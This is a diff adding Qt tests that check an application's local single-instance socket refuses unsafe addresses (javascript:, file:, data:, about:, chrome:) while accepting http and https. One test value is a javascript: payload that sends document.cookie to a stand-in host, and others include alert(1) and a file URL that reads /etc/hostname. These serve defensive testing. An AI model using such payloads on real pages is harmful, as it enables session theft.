@@ -58,6 +58,8 @@ private Q_SLOTS:
     void DeadHolderIsTakenOver();
     void ForeignPeerIsIgnored_data();
     void ForeignPeerIsIgnored();
+    void OutsideAddressRefused_data();
+    void OutsideAddressRefused();
 };
 
 void TTestSingleInstance::init()
@@ -119,6 +121,11 @@ void TTestSingleInstance::SecondProgramActivatesFirst_data()
         << QStringList() << NoWindow << 4 << QByteArray()
         << QByteArray("An export is running with this browser profile, without a window.")
         << QStringList { QString() };
+    // The file named on the second start's command line: not for the socket,
+    // which any program of the user's may write to.
+    QTest::newRow("a file address")
+        << QStringList { QStringLiteral("file:///tmp/saved.html") } << Shown << 2 << QByteArray()
+        << QByteArray("file:///tmp/saved.html was not opened") << QStringList();
     QTest::newRow("an export")
         << QStringList { QStringLiteral("--export"), QStringLiteral("items.csv"), QStringLiteral("--headless") }
         << Shown << 4 << QByteArray() << QByteArray("running already") << QStringList();
@@ -239,6 +246,49 @@ void TTestSingleInstance::ForeignPeerIsIgnored()
     QVERIFY(Disconnected.wait(60000));
     QCOMPARE(Client.readAll(), QByteArray());
     QCOMPARE(Activated.count(), 0);
+}
+
+// Any program of the user's may write to the socket: what would run in the
+// page shown (javascript:), show a local file or no page of the web is refused
+// with its own answer, and the window is neither asked nor raised.
+void TTestSingleInstance::OutsideAddressRefused_data()
+{
+    QTest::addColumn<QByteArray>("Address");
+    QTest::addColumn<bool>("Opened");
+    QTest::newRow("javascript")
+        << QByteArrayLiteral("javascript:location='https://x.test.invalid/?'+document.cookie") << false;
+    QTest::newRow("javascript in capitals") << QByteArrayLiteral("JavaScript:alert(1)") << false;
+    QTest::newRow("file") << QByteArrayLiteral("file:///etc/hostname") << false;
+    QTest::newRow("data") << QByteArrayLiteral("data:text/html,%3Cscript%3E") << false;
+    QTest::newRow("about") << QByteArrayLiteral("about:blank") << false;
+    QTest::newRow("the engine's own page") << QByteArrayLiteral("chrome://settings") << false;
+    QTest::newRow("http without a host") << QByteArrayLiteral("http:items.html") << false;
+    QTest::newRow("https") << QByteArrayLiteral("https://shop.test.invalid/rms/item/list") << true;
+    QTest::newRow("http") << QByteArrayLiteral("http://127.0.0.1:8080/login") << true;
+}
+
+void TTestSingleInstance::OutsideAddressRefused()
+{
+    QFETCH(QByteArray, Address);
+    QFETCH(bool, Opened);
+    TSingleInstance First(Name, FFolder->path());
+    QCOMPARE(First.Claim(), TSingleInstance::TRole::First);
+    QStringList Asked;
+    First.SetRequestHandler([&](const QString& AURL) {
+        Asked.append(AURL);
+        return TSingleInstance::TAnswer::Shown;
+    });
+    QSignalSpy Activated(&First, &TSingleInstance::ActivationRequested);
+
+    QLocalSocket Client;
+    QSignalSpy Disconnected(&Client, &QLocalSocket::disconnected);
+    Client.connectToServer(First.SocketPath());
+    QVERIFY(Client.waitForConnected(60000));
+    Client.write("open " + Address + '\n');
+    QVERIFY(Disconnected.wait(60000));
+    QCOMPARE(Client.readAll(), Opened ? QByteArray("ok\n") : QByteArray("refused\n"));
+    QCOMPARE(Asked.size(), Opened ? 1 : 0);
+    QCOMPARE(Activated.count(), Opened ? 1 : 0);
 }
 
 int main(int argc, char* argv[])
